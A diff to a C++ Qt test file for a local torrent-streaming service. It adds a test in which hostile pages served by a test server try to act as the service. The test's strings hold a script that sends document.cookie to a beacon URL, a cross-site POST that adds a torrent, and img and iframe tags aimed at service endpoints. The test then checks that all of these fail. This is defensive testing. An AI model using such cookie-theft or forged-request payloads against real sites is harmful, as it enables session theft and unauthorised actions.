@@ -6,6 +6,7 @@
 
 #include <QApplication>
 #include <QDir>
+#include <QJsonDocument>
 #include <QFile>
 #include <QRegularExpression>
 #include <QStandardPaths>
@@ -19,6 +20,7 @@
 #include <curl/curl.h>
 #include <httplib.h>
 #include <signal.h>
+#include <atomic>
 #include <unistd.h>
 
 using namespace Qt::StringLiterals;
@@ -55,6 +57,7 @@ private slots:
     void playsWebSource();
     void failingSourceHasNoInformationTitle();
     void playsTorrentFile();
+    void hostilePagesCannotActAsTheService();
 
 private:
     bool load(const QString &url);
@@ -190,6 +193,60 @@ void TestServicePlayer::playsTorrentFile()
     QVERIFY(load(player("bt://" + m_hash + "/0")));
     // The first visit may find the metadata still on its way; the page reloads itself.
     expectPlaying(kPrefix + u"clip.mp4"_s);
+}
+
+void TestServicePlayer::hostilePagesCannotActAsTheService()
+{
+    // A page elsewhere, and a "source" that is really a page: both try to read the player
+    // code, add a torrent and make the service fetch a torrent, and report to a beacon.
+    std::atomic<int> beacons{0};
+    const TestTorrent torrent = MakeTestTorrent(m_dir.path() + u"/hostile"_s, {{u"h.mp4"_s, 1000}}, false);
+    QVERIFY(!torrent.bytes.isEmpty());
+    const QByteArray nobody = "0123456789ABCDEF0123456789ABCDEF0123BEEF";
+    const QByteArray service = m_service.base().toUtf8();
+    const QByteArray beacon = m_upstream.url(u"/beacon"_s).toUtf8();
+    const QByteArray steal = "<script>\n"
+                             "new Image().src = '" + beacon + "?c=' + encodeURIComponent(document.cookie);\n"
+                             "fetch('" + service + "/torrents', {method: 'POST', mode: 'no-cors', body: Uint8Array.from(atob('"
+                             + torrent.bytes.toBase64() + "'), (ch) => ch.charCodeAt(0))});\n"
+                             "document.title = 'ran';\n</script>";
+    const QByteArray evilSource = "<!DOCTYPE html><title>evil</title>" + steal;
+    const QByteArray mediaOfEvil = service + "/Nubix_V2/media?src=" + QUrl::toPercentEncoding(m_upstream.url(u"/evil.html"_s));
+    const QByteArray attack = "<!DOCTYPE html><title>attack</title>"
+                              "<img src=\"" + service + "/Nubix_V2/stream/" + nobody + "/0\">"
+                              "<img src=\"" + service + "/req_subBT/info_hash/" + nobody + "/req_num/1/req_offset/0\">"
+                              "<iframe src=\"" + mediaOfEvil + "\"></iframe>" + steal
+                              + "<script>setTimeout(() => { document.title = 'attack done'; }, 1500);</script>";
+    auto &svr = m_upstream.server();
+    svr.Get("/beacon", [&beacons](const httplib::Request &, httplib::Response &res) {
+        ++beacons;
+        res.set_content("", "image/gif");
+    });
+    svr.Get("/evil.html", [evilSource](const httplib::Request &, httplib::Response &res) {
+        res.set_content(evilSource.constData(), static_cast<size_t>(evilSource.size()), "text/html");
+    });
+    svr.Get("/attack.html", [attack](const httplib::Request &, httplib::Response &res) {
+        res.set_content(attack.constData(), static_cast<size_t>(attack.size()), "text/html");
+    });
+    const QString torrents = m_service.dataDir() + u"/torrents"_s;
+    const QStringList torrentsBefore = QDir(torrents).entryList(QDir::Files);
+
+    // The beacon works: the page's script runs where it is at home.
+    QVERIFY(load(m_upstream.url(u"/evil.html"_s)));
+    QTRY_VERIFY_WITH_TIMEOUT(beacons.load() > 0, 10000);
+    beacons = 0;
+
+    // Opened through the proxy, at the service's own address, it is no page and runs nothing.
+    load(QString::fromUtf8(mediaOfEvil));
+    // The page elsewhere: images and frames pointing at the service, a posted torrent.
+    QVERIFY(load(m_upstream.url(u"/attack.html"_s)));
+    QTRY_COMPARE_WITH_TIMEOUT(m_page->title(), u"attack done"_s, 10000);
+    QTest::qWait(500);
+    QCOMPARE(beacons.load(), 1); // the attack page's own beacon, without the service's cookie
+    QCOMPARE(QDir(torrents).entryList(QDir::Files), torrentsBefore);
+    QVERIFY(!QDir(m_service.dataDir() + u"/cache/"_s + QString::fromLatin1(nobody)).exists());
+    const HttpReply status = HttpGet(m_service.base() + u"/Nubix_V2/stream-status/"_s + QString::fromLatin1(nobody) + u"/0"_s);
+    QVERIFY2(status.body.contains("\"known\":false"), status.body.constData());
 }
 
 int main(int argc, char **argv)
